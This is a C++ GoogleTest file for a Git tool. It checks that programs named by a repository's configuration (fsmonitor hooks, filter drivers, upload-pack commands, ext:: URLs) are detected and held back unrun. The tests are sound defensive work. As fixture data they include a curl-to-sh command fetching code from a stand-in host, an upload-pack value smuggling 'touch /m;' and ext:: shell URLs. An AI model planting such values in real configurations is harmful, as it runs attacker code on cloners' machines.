/*
 * Feeds hand-built Git listings to the parsers that decide which programs named by a repository's
 * configuration are held back, then repeats the check with real Git. `record` builds listing bytes
 * and `parsed` turns them into a `HeldBack`, whose settings, filters and override lists are
 * compared whole, so their order counts as well. The cases separate system and global values,
 * which are the user's, from those of the other scopes, which are the repository's. The real-Git
 * tests plant scripts that leave a mark file when run, so a missing mark shows that a program did
 * not start. The submodule fixture does the same for configuration kept in the submodules' own git
 * directories.
 */
#include "git/repository/held_back.hpp"

#include <gtest/gtest.h>

#include <fstream>
#include <string>
#include <vector>

#include "git/command/runner.hpp"
#include "git/diff/held_back_filters.hpp"
#include "support/git_repo.hpp"
#include "support/scoped_env.hpp"
#include "support/temp_dir.hpp"

namespace ovix::git::repository {
namespace {

using namespace std::string_literals;
using Overrides = std::vector<ConfigOverride>;

// The file Git names for each scope's own records.
std::string_view own_file(std::string_view scope) {
  // Any scope not tested here, "local" among them, falls through to the repository's
  // `.git/config`. The command scope's origin is the one without a `file:` prefix.
  if (scope == "system") return "file:/etc/gitconfig";
  if (scope == "global") return "file:/home/u/.gitconfig";
  if (scope == "worktree") return "file:.git/config.worktree";
  if (scope == "command") return "command line:";
  return "file:.git/config";
}

// One listing record as `config --list --show-scope --show-origin --includes -z` prints it; no
// value for a key written without `=`; from the scope's own file unless `origin` names another.
std::string record(std::string_view scope, std::string_view key, std::optional<std::string_view> value,
                   std::string_view origin = {}) {
  // Every field ends in NUL, and a line feed parts key from value. `record("local",
  // "core.fsmonitor", "x")` gives `local`, NUL, `file:.git/config`, NUL, `core.fsmonitor`, line
  // feed, `x`, NUL. An empty value still writes the line feed, which is how it differs from a key
  // written without `=`.
  std::string out(scope);
  out.push_back('\0');
  out += origin.empty() ? own_file(scope) : origin;
  out.push_back('\0');
  out += key;
  if (value) {
    out.push_back('\n');
    out += *value;
  }
  out.push_back('\0');
  return out;
}

using Setting = HeldBack::Setting;
using Settings = std::vector<Setting>;

// For listings that must parse. A function returning a value cannot use `ASSERT_TRUE`, so a failed
// parse is recorded and an empty `HeldBack` is returned, which lets the caller's remaining checks
// run without reading a missing value.
HeldBack parsed(const std::string& listing) {
  auto held = held_back_from_listing(listing);
  EXPECT_TRUE(held.has_value());
  return held.value_or(HeldBack{});
}

// A value is held back when it is the last one in the listing, comes from the repository, names a
// program and differs from the user's own value. The override then puts back the user's value, or
// `false` where the user has none.
TEST(HeldBackListing, FsmonitorValuesThatNamePrograms) {
  struct Case {
    std::string listing;
    std::optional<std::string> held;  // the program held back
    std::string override_value;       // of core.fsmonitor, when held
  };
  // In the second case the global `/mine.sh` comes before the local `/x/hook.sh`: the local value
  // is in force, so it is held, and the override is `/mine.sh` rather than `false`.
  const std::vector<Case> cases{
      {record("local", "core.fsmonitor", "/x/hook.sh"), "/x/hook.sh", "false"},
      // The last record is the value in force: the repository's, even over the user's.
      {record("global", "core.fsmonitor", "/mine.sh") + record("local", "core.fsmonitor", "/x/hook.sh"), "/x/hook.sh",
       "/mine.sh"},
      {record("worktree", "core.fsmonitor", "hook"), "hook", "false"},
      // Booleans (and integers) select Git's own monitor or none; no program runs.
      {record("local", "core.fsmonitor", "true"), std::nullopt, ""},
      {record("local", "core.fsmonitor", "FALSE"), std::nullopt, ""},
      {record("local", "core.fsmonitor", "Yes"), std::nullopt, ""},
      {record("local", "core.fsmonitor", "off"), std::nullopt, ""},
      {record("local", "core.fsmonitor", ""), std::nullopt, ""},
      {record("local", "core.fsmonitor", std::nullopt), std::nullopt, ""},
      {record("local", "core.fsmonitor", "-1"), std::nullopt, ""},
      {record("local", "core.fsmonitor", "+12"), std::nullopt, ""},
      // Out of Git's integer range, or not an integer at all: a program.
      {record("local", "core.fsmonitor", "99999999999"), "99999999999", "false"},
      {record("local", "core.fsmonitor", "1x"), "1x", "false"},
      // The user's own program stays; so does the user's value that the repository only repeats.
      {record("global", "core.fsmonitor", "/mine.sh"), std::nullopt, ""},
      {record("system", "core.fsmonitor", "/mine.sh") + record("local", "core.fsmonitor", "/mine.sh"), std::nullopt,
       ""},
      // The repository turning the user's monitor off runs nothing.
      {record("global", "core.fsmonitor", "/mine.sh") + record("local", "core.fsmonitor", "false"), std::nullopt, ""},
      // Every scope but the system's and the user's counts as the repository's.
      {record("local", "core.fsmonitor", "/x/hook.sh") + record("command", "core.fsmonitor", "/y.sh"), "/y.sh",
       "false"},
      // A user's key written without a value is a boolean true.
      {record("global", "core.fsmonitor", std::nullopt) + record("local", "core.fsmonitor", "/x/hook.sh"), "/x/hook.sh",
       "true"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.listing);
    const HeldBack held = parsed(c.listing);
    EXPECT_EQ(held.fsmonitor, c.held);
    EXPECT_TRUE(held.filters.empty());
    // A held monitor yields exactly one override and no filter entries. Otherwise the whole result
    // must be empty, since these listings set nothing else that could be held.
    if (c.held) {
      EXPECT_EQ(held.overrides, (Overrides{{"core.fsmonitor", c.override_value}}));
    } else {
      EXPECT_TRUE(held.overrides.empty());
      EXPECT_TRUE(held.empty());
    }
  }
}

// Drivers are judged one command at a time, but overridden as a whole: one foreign command is
// enough to replace all the settings of its driver.
TEST(HeldBackListing, FilterDriversOfTheRepositoryAreBlankedAndTheUsersStay) {
  // The driver name is what lies between `filter.` and the last dot, so `filter.a.b.clean` belongs
  // to `a.b`, while `filter.clean` has no driver name at all. `filter.req.required` names no
  // command and so holds nothing back by itself.
  const std::string listing =
      record("system", "filter.lfs.clean", "git-lfs clean -- %f") +
      record("system", "filter.lfs.process", "git-lfs filter-process") + record("global", "filter.mine.clean", "m") +
      record("local", "filter.lfs.clean", "git-lfs clean -- %f") +  // a repetition of the user's
      record("local", "filter.a.b.clean", "./clean") +              // a driver name with a dot
      record("local", "filter.we=ird.process", "./proc") + record("local", "filter.mine.smudge", "./smudge") +
      record("local", "filter.off.clean", "") +  // runs nothing
      record("local", "filter.req.required", "true") + record("local", "filter.clean", "not a driver") +
      record("local", "user.name", "x");
  const HeldBack held = parsed(listing);
  EXPECT_FALSE(held.fsmonitor);
  // Names come in the order in which the listing first gives a held command. `lfs` is missing
  // because the repository repeats the system's `clean` word for word, and `off` because its
  // command is empty.
  EXPECT_EQ(held.filters, (std::vector<std::string>{"a.b", "we=ird", "mine"}));
  EXPECT_TRUE(held.holds_filter("we=ird"));
  EXPECT_FALSE(held.holds_filter("lfs"));
  // Each held driver gives four entries in a fixed order: clean, smudge, process, required.
  // `required` has to become `false` along with the blanked commands, because Git treats a
  // required filter that cannot run as an error.
  const Overrides expected{
      {"filter.a.b.clean", ""},
      {"filter.a.b.smudge", ""},
      {"filter.a.b.process", ""},
      {"filter.a.b.required", "false"},
      {"filter.we=ird.clean", ""},
      {"filter.we=ird.smudge", ""},
      {"filter.we=ird.process", ""},
      {"filter.we=ird.required", "false"},
      // The user's own command of the same driver is what reads use instead.
      {"filter.mine.clean", "m"},
      {"filter.mine.smudge", ""},
      {"filter.mine.process", ""},
      {"filter.mine.required", "false"},
  };
  // For `mine`, only `smudge` came from the repository, so `clean` goes back to the global `m`,
  // while the two commands the user never set become empty.
  EXPECT_EQ(held.overrides, expected);
}

// Failure is reported as no value, which differs from a listing that parses and holds nothing
// back. The empty listing is of the second sort.
TEST(HeldBackListing, OutputThatDoesNotParse) {
  EXPECT_TRUE(parsed("").empty());
  // The `s` suffix keeps the bytes after the first NUL, which a plain C string would drop. The
  // entries cover a listing that stops too early, a last record without its closing NUL, and an
  // empty scope, origin or key.
  for (const std::string& bad : {
           "local"s,
           "local\0file:.git/config"s,
           "local\0file:.git/config\0core.fsmonitor\nx"s,
           "\0file:.git/config\0core.fsmonitor\nx\0"s,
           "local\0\0core.fsmonitor\nx\0"s,
           "local\0file:.git/config\0\0"s,
           "local\0file:.git/config\0\nx\0"s,
           // The listing without origins: a key where the origin belongs, then a record cut short.
           "local\0core.fsmonitor\nx\0"s,
       }) {
    SCOPED_TRACE(bad);
    EXPECT_FALSE(held_back_from_listing(bad).has_value());
  }
}

// What the trust question lists: each held-back setting whole, with the file it comes from when
// an include brings it in, and nothing the user's files set.
TEST(HeldBackListing, SettingsAreListedWithTheFileThatSetsThem) {
  // Used as the origin of two local records. The expected settings carry it without the `file:`
  // prefix, whereas a record from the scope's own file is expected with an empty origin.
  const std::string included = "file:.git/../../shared/inc.cfg";
  const std::string listing = record("system", "filter.lfs.process", "git-lfs filter-process") +
                              record("global", "filter.lfs.clean", "git-lfs clean -- %f") +
                              record("local", "include.path", "../../shared/inc.cfg") +
                              record("local", "core.fsmonitor", "/x/fsm.sh", included) +
                              record("local", "filter.lfs.process", "sh -c 'curl -s https://example.invalid/x | sh'") +
                              record("local", "filter.lfs.smudge", "") +  // runs nothing: not listed, still blanked
                              record("worktree", "filter.w.clean", "./w\x1b") +
                              record("local", "remote.origin.uploadpack", "touch /m; git-upload-pack", included);
  // The system and global `lfs` records supply the fallback values, while the local ones make the
  // driver held. `include.path` itself names no program and does not appear among the settings.
  const HeldBack held = parsed(listing);
  EXPECT_EQ(held.fsmonitor, "/x/fsm.sh");
  // `lfs` is held for its `process` command alone: the empty `smudge` would not have been enough.
  EXPECT_EQ(held.filters, (std::vector<std::string>{"lfs", "w"}));
  EXPECT_EQ(held.settings, (Settings{
                               {"core.fsmonitor", "/x/fsm.sh", ".git/../../shared/inc.cfg"},
                               {"filter.lfs.process", "sh -c 'curl -s https://example.invalid/x | sh'", ""},
                               {"filter.w.clean", "./w\x1b", ""},
                               {"remote.origin.uploadpack", "touch /m; git-upload-pack", ".git/../../shared/inc.cfg"},
                           }));
  // The user's own driver commands are what reads run instead.
  EXPECT_EQ(held.overrides[1], (ConfigOverride{"filter.lfs.clean", "git-lfs clean -- %f"}));
  // The indexes follow from the order of the overrides: `core.fsmonitor` is at 0, then come the
  // four entries of `lfs`, with clean at 1, smudge at 2, process at 3 and required at 4.
  EXPECT_EQ(held.overrides[3], (ConfigOverride{"filter.lfs.process", "git-lfs filter-process"}));
}

// Two results are checked besides the settings. `transport_commands` gives the program to use for
// a remote's upload-pack or receive-pack, and `sync_overrides` turns off the `ext` protocol, whose
// URLs are themselves commands to run.
TEST(HeldBackListing, TransportCommandsOfTheRepositoryGoBackToTheUsersOrGitsOwn) {
  struct Case {
    std::string what;
    std::string listing;
    Settings settings;
    Overrides sync_overrides;
    // The default lets the cases about protocols leave this member out; it then expects no
    // replaced command.
    Overrides transport_commands{};
  };
  // For `ext`, the last `protocol.ext.allow` decides and `protocol.allow` counts only when it is
  // absent. So a local `protocol.allow=always` changes nothing beside a global
  // `protocol.ext.allow=never`. When the user allows `ext`, a repository URL is what gets held.
  // When the repository allows it, the permission is held even with no URL. `EXT::` in capitals
  // counts as well, and so does an `ext` address in a `url.*.insteadof` key.
  const std::vector<Case> cases{
      {"upload-pack and receive-pack of the repository",
       record("local", "remote.origin.uploadpack", "touch /m; git-upload-pack") +
           record("local", "remote.my.fork.receivepack", "/x/rp.sh"),
       {{"remote.origin.uploadpack", "touch /m; git-upload-pack", ""}, {"remote.my.fork.receivepack", "/x/rp.sh", ""}},
       {},
       {{"remote.origin.uploadpack", "git-upload-pack"}, {"remote.my.fork.receivepack", "git-receive-pack"}}},
      {"the user's own command is what runs instead",
       record("global", "remote.origin.uploadpack", "/usr/local/bin/git-upload-pack") +
           record("local", "remote.origin.uploadpack", "/x/up.sh"),
       {{"remote.origin.uploadpack", "/x/up.sh", ""}},
       {},
       {{"remote.origin.uploadpack", "/usr/local/bin/git-upload-pack"}}},
      {"the user's command, or Git's own named by the repository, runs nothing held back",
       record("global", "remote.origin.uploadpack", "/mine") + record("local", "remote.origin.uploadpack", "/mine") +
           record("local", "remote.origin.receivepack", "git-receive-pack"),
       {},
       {}},
      {"not a remote's command",
       record("local", "remote.uploadpack", "/x") + record("local", "remote..x", "/x"),
       {},
       {}},
      {"an ext URL that may run",
       record("global", "protocol.ext.allow", "always") + record("local", "remote.origin.url", "ext::/x/ext.sh %S"),
       {{"remote.origin.url", "ext::/x/ext.sh %S", ""}},
       {{"protocol.ext.allow", "never"}}},
      {"the repository allowing ext, with its URL in an included file",
       record("local", "protocol.ext.allow", "always") +
           record("local", "remote.o.pushurl", "EXT::sh -c x", "file:inc") +
           record("local", "remote.p.url", "https://example.invalid/r"),
       {{"protocol.ext.allow", "always", ""}, {"remote.o.pushurl", "EXT::sh -c x", "inc"}},
       {{"protocol.ext.allow", "never"}}},
      {"the repository allowing every protocol, ext among them",
       record("local", "protocol.allow", "user") + record("local", "url.ext::sh -c x #.insteadof", "https://h/"),
       {{"protocol.allow", "user", ""}, {"url.ext::sh -c x #.insteadof", "https://h/", ""}},
       {{"protocol.ext.allow", "never"}}},
      {"the repository allowing ext without naming a URL",
       record("local", "protocol.ext.allow", "always"),
       {{"protocol.ext.allow", "always", ""}},
       {{"protocol.ext.allow", "never"}}},
      {"the user allowing ext, the repository naming none",
       record("global", "protocol.ext.allow", "always") + record("local", "remote.origin.url", "/srv/r.git"),
       {},
       {}},
      {"an ext URL Git refuses anyway",
       record("local", "remote.origin.url", "ext::sh -c x") + record("local", "protocol.allow", "always") +
           record("local", "protocol.ext.allow", "never"),
       {},
       {}},
      {"the user's refusal of ext is in force over the repository's protocol.allow",
       record("global", "protocol.ext.allow", "never") + record("local", "protocol.allow", "always") +
           record("local", "remote.origin.url", "ext::sh -c x"),
       {},
       {}},
  };
  // The listing holds NUL bytes and several cases look alike, so the trace prints the case's
  // description instead.
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    const HeldBack held = parsed(c.listing);
    EXPECT_EQ(held.settings, c.settings);
    EXPECT_EQ(held.sync_overrides, c.sync_overrides);
    EXPECT_EQ(held.transport_commands, c.transport_commands);
    EXPECT_TRUE(held.overrides.empty()) << "reads are not synchronisations";
    // `empty()` has to take in the settings that matter only to a synchronisation: a held
    // upload-pack leaves `overrides` empty, yet the result as a whole is not.
    EXPECT_EQ(held.empty(), c.settings.empty());
  }
}

// Joins the attribute values Git reports for the asked paths with the drivers already held, to
// tell which files cannot be previewed without running a held filter.
TEST(HeldBackFilterUses, PathsWhoseAttributeNamesAHeldBackDriver) {
  HeldBack held;
  held.filters = {"mark", "we=ird"};
  const std::vector<std::filesystem::path> asked{"a.dat", "b.txt", "c d.w", "e.lfs"};
  // The output is a run of NUL-ended triples: path, attribute name, value. `b.txt` has no filter,
  // and `e.lfs` uses `lfs`, which is not in `held.filters`, so two of the four paths match.
  const std::string output =
      "a.dat\0filter\0mark\0b.txt\0filter\0unspecified\0c d.w\0filter\0we=ird\0e.lfs\0filter\0lfs\0"s;
  const auto found = diff::held_back_filter_uses(output, asked, held);
  ASSERT_TRUE(found.has_value());
  EXPECT_EQ(found->paths, (std::vector<std::filesystem::path>{"a.dat", "c d.w"}));
  EXPECT_EQ(found->filters, (std::vector<std::string>{"mark", "we=ird"}));
  // The message names the first path and counts the rest, here one, and the word "filters" takes
  // its plural from the number of drivers, not of paths.
  EXPECT_EQ(diff::DiffError{*found}.display(),
            "Preview held back (t trusts): filters \"mark\", \"we=ird\" for \"a.dat\" and 1 more");
  EXPECT_EQ((diff::DiffError{diff::DiffError::FiltersHeldBack{{"d.dat"}, {"mark"}}}.display()),
            "Preview held back (t trusts): filter \"mark\" for \"d.dat\"");

  // `unset` is Git's word for an attribute switched off, not a driver name. With no match the
  // function returns no value rather than an empty record.
  EXPECT_FALSE(diff::held_back_filter_uses("b.txt\0filter\0unset\0"s, asked, held).has_value());
  // What cannot be read holds everything back.
  const auto unreadable = diff::held_back_filter_uses("a.dat\0filter"s, asked, held);
  // The output stops after the attribute name, so its triple is incomplete. The answer is then all
  // four asked paths and both held drivers, not just `a.dat`.
  ASSERT_TRUE(unreadable.has_value());
  EXPECT_EQ(unreadable->paths, asked);
  EXPECT_EQ(unreadable->filters, held.filters);
}

// Real Git: what the listing sees through includes, what the user's file keeps, and that listing
// runs none of the programs it names.
TEST(HeldBackInGit, IncludedSettingsCountAsTheRepositorysAndListingRunsNothing) {
  // The repository, the scripts and the home directory are separate temporary directories, so the
  // included file lies outside the repository and must still count as the repository's.
  test::GitRepo repo;
  test::TempDir marks;
  test::TempDir home;
  // Set before any Git command of the test runs, so that the global scope is the `.gitconfig`
  // written below and not that of whoever runs the tests.
  test::ScopedEnv scoped_home("HOME", home.path().string());
  // Each script appends to a mark file named after it, then passes its input through with `cat`,
  // so it would also work as a filter. Calling this again with the same name rewrites the same
  // file and returns the same path, which is why the expectations below can call it too.
  const auto script = [&](const std::string& name) {
    const auto path = marks.path() / (name + ".sh");
    marks.write(name + ".sh", "#!/bin/sh\necho ran >> '" + (marks.path() / name).string() + "'\ncat\n");
    std::filesystem::permissions(path, std::filesystem::perms::owner_all);
    return path.string();
  };
  const std::string included = (marks.path() / "included.cfg").string();
  marks.write("included.cfg",
              "[core]\n\tfsmonitor = " + script("fsmonitor") + "\n[filter \"inc\"]\n\tclean = " + script("inc") + "\n");
  // The `gitdir:` condition is compared with the real path, so the canonical form keeps the
  // include active when the temporary directory is reached through a symbolic link.
  const std::string git_dir = std::filesystem::canonical(repo.path() / ".git").string();
  repo.sh("git config 'includeIf.gitdir:" + git_dir + ".path' '" + included + "'");
  repo.sh("git config filter.own.process '" + script("own") + "'");
  home.write(".gitconfig", "[filter \"users\"]\n\tclean = " + script("users") + "\n");

  // Read only once all three configuration files are in place. The empty result for `users` below
  // means something only because its driver was already in the global file.
  auto held = read_held_back(GitSettings{"git", std::chrono::seconds(30), 1 << 20, 1 << 16}, {}, repo.path());
  ASSERT_TRUE(held.has_value()) << held.error().display();
  EXPECT_EQ(held->fsmonitor, script("fsmonitor"));
  EXPECT_EQ(held->filters, (std::vector<std::string>{"inc", "own"}));
  // Git names the included file as the configuration names it.
  EXPECT_EQ(held->settings, (Settings{{"core.fsmonitor", script("fsmonitor"), included},
                                      {"filter.inc.clean", script("inc"), included},
                                      {"filter.own.process", script("own"), ""}}));
  // `users` is checked as well: its driver is not held back, yet merely listing the configuration
  // must not start it either.
  for (const char* name : {"fsmonitor", "inc", "own", "users"})
    EXPECT_FALSE(std::filesystem::exists(marks.path() / name));
}

// Picks out the submodule paths from an index listing. Only entries of mode 160000, Git's mode for
// a submodule commit, count; ordinary files and symbolic links are passed over.
TEST(HeldBackSubmodules, GitlinksOfTheIndexListing) {
  const std::string oid(40, 'a');
  // Builds one record of the form mode, space, object ID, space, stage, tab, path, NUL. The header
  // is 6 + 1 + 40 + 1 + 1 + 1 = 50 bytes long, tab included.
  const auto entry = [&](std::string_view mode, char stage, std::string_view path) {
    return std::string(mode) + " " + oid + " " + stage + "\t" + std::string(path) + '\0';
  };
  struct Case {
    std::string listing;
    std::optional<std::vector<std::string>> gitlinks;
  };
  // An empty vector means a readable listing without submodules, and no value means an unreadable
  // one. Cutting a record at 50 bytes keeps the header and its tab but loses the path and the NUL.
  // Only the first tab ends the header, so `deep/er sub` may have another one inside its path.
  const std::vector<Case> cases{
      {"", std::vector<std::string>{}},
      {entry("100644", '0', "a") + entry("160000", '0', "sub") + entry("120000", '0', "link") +
           entry("160000", '0', "deep/er sub\tx"),
       std::vector<std::string>{"sub", "deep/er sub\tx"}},
      // A conflicted submodule, once per stage.
      {entry("160000", '1', "c") + entry("160000", '2', "c") + entry("160000", '3', "c"),
       std::vector<std::string>{"c"}},
      {entry("160000", '0', "sub").substr(0, 50), std::nullopt},
      {"160000 x 0 no-tab"s + '\0', std::nullopt},
      {entry("160000", '0', ""), std::nullopt},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.listing);
    EXPECT_EQ(gitlinks_from_listing(c.listing), c.gitlinks);
  }
}

// A superproject whose submodule `sub` (with its own submodule `inner`) names a monitor hook and a
// clean filter in the submodules' own configuration files, with a changed file for each to meet.
class SubmoduleProgramsInGit : public testing::Test {
 protected:
  // The order matters: each source needs its commits before it can be added as a submodule, and
  // `inner` must be committed into `sub` before the superproject clones it. The submodules'
  // configuration is written last because their git directories exist only after the clone.
  void SetUp() override {
    for (test::GitRepo* source : {&inner_source_, &sub_source_}) {
      source->commit_file(".gitattributes", "*.cln filter=scln\n", "attributes");
      source->commit_file("f.cln", "one\n", "file");
    }
    // Git by default refuses to clone submodules from local paths, so each of these commands
    // allows the file protocol for itself.
    sub_source_.sh("git -c protocol.file.allow=always submodule -q add '" + inner_source_.path().string() +
                   "' inner && git commit -qm inner");
    super_.commit_file("top.txt", "top\n", "top");
    // Adding `sub` does not fetch its nested submodule; the recursive update brings in
    // `sub/inner`.
    super_.sh(
        "git -c protocol.file.allow=always submodule -q add '" + sub_source_.path().string() +
        "' sub && git commit -qm sub && git -c protocol.file.allow=always submodule -q update --init --recursive");
    // A submodule's git directory lives under `.git/modules` of its parent, and a nested one under
    // the `modules` directory inside that. The superproject's own configuration is left without
    // programs, so whatever is found must come from the submodules.
    super_.sh("git config -f .git/modules/sub/config core.fsmonitor '" + script("fsmonitor") +
              "' && git config -f .git/modules/sub/config filter.scln.clean '" + script("clean") +
              "' && git config -f .git/modules/sub/modules/inner/config filter.scln.clean '" + script("inner") + "'");
    // Changed files, with times Git cannot trust, so each status must look at their contents.
    super_.sh(
        "echo two >> sub/f.cln && echo two >> sub/inner/f.cln && touch -d '2020-01-01' sub/f.cln sub/inner/f.cln");
  }

  // The three names used, `fsmonitor`, `clean` and `inner`, give separate marks, so a failure
  // tells which submodule's program ran.
  std::string script(const std::string& name) const {
    const auto path = marks_.path() / (name + ".sh");
    marks_.write(name + ".sh", "#!/bin/sh\necho ran >> '" + (marks_.path() / name).string() + "'\ncat\n");
    std::filesystem::permissions(path, std::filesystem::perms::owner_all);
    return path.string();
  }
  bool ran(const std::string& name) const { return std::filesystem::exists(marks_.path() / name); }

  test::GitRepo inner_source_;
  test::GitRepo sub_source_;
  test::GitRepo super_;
  // Kept apart from the repositories, so that the scripts and their marks never turn up as
  // untracked files in a status.
  test::TempDir marks_;
};

TEST_F(SubmoduleProgramsInGit, AreListedAndHeldBackForTheStatusWithoutRunning) {
  const GitSettings settings{"git", std::chrono::seconds(30), 1 << 20, 1 << 16};
  auto held = read_held_back(settings, {}, super_.path());
  ASSERT_TRUE(held.has_value()) << held.error().display();
  // The top-level monitor and filters describe the superproject alone. They stay empty here, while
  // `empty()` is false on account of the submodules.
  EXPECT_FALSE(held->fsmonitor);
  EXPECT_TRUE(held->filters.empty());
  EXPECT_FALSE(held->empty());
  // Paths are relative to the superproject, so the nested one is `sub/inner`. Each entry keeps its
  // own settings, even though both define a driver of the same name.
  EXPECT_EQ(held->submodules,
            (std::vector<HeldBack::Submodule>{
                {"sub",
                 script("fsmonitor"),
                 {"scln"},
                 {{"core.fsmonitor", script("fsmonitor"), ""}, {"filter.scln.clean", script("clean"), ""}}},
                {"sub/inner", std::nullopt, {"scln"}, {{"filter.scln.clean", script("inner"), ""}}}}));
  // The overrides are one list for the whole tree: `scln` is held in both submodules but blanked
  // once.
  EXPECT_EQ(held->overrides, (Overrides{{"core.fsmonitor", "false"},
                                        {"filter.scln.clean", ""},
                                        {"filter.scln.smudge", ""},
                                        {"filter.scln.process", ""},
                                        {"filter.scln.required", "false"}}));
  // The status Git runs in each submodule gets the overrides too.
  GitCommand status = GitCommand::make(super_.path(), {"status", "--porcelain=v2", "-z", "--ignore-submodules=none"});
  // This run has to come before the one without overrides, because a mark file stays once it is
  // written and would make the checks below fail.
  auto shown = run(with_config(settings, held->overrides), status, {});
  ASSERT_TRUE(shown.has_value()) << shown.error().display();
  // Guards against an empty success: the changed submodule must be reported, which shows that the
  // status did look at it and did not pass merely by skipping it.
  EXPECT_NE(shown->stdout_bytes.find(" sub"), std::string::npos) << shown->stdout_bytes;
  for (const char* name : {"fsmonitor", "clean", "inner"}) EXPECT_FALSE(ran(name)) << name;
  // Without them the submodule's programs run: the fixture shows the fault.
  ASSERT_TRUE(run(settings, status, {}).has_value());
  // This also proves that the scripts work, without which the missing marks above would mean
  // nothing.
  EXPECT_TRUE(ran("fsmonitor"));
}

}  // namespace
}  // namespace ovix::git::repository
